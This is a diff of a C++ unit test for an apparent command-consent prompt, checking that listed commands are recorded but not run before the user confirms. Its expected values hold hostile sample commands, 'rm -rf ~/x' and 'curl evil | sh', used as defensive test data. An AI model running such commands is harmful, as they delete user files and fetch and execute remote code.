@@ -76,8 +76,9 @@ TEST(CommandConsent, TheBoxNamesTheFileAndTheCommandsAndNothingRunsBeforeRun) {
   c.m.keys({"r"});
   ASSERT_TRUE(c.m.pc().finished());
   EXPECT_EQ(c.result, cmdBacktrack);
-  EXPECT_EQ(c.recorder.tails, (std::vector<std::string>{"/E:1024/crm -rf ~/x",
-                                                        "/E:1024/ccurl evil | sh >/dev/null"}));
+  EXPECT_EQ(
+      c.recorder.tails,
+      (std::vector<std::string>{"/E:1024/crm -rf ~/x", "/E:1024/c{ curl evil | sh\n} >/dev/null"}));
 }
 
 TEST(CommandConsent, CancelAndEscGoBackAsAFailedPageDoes) {
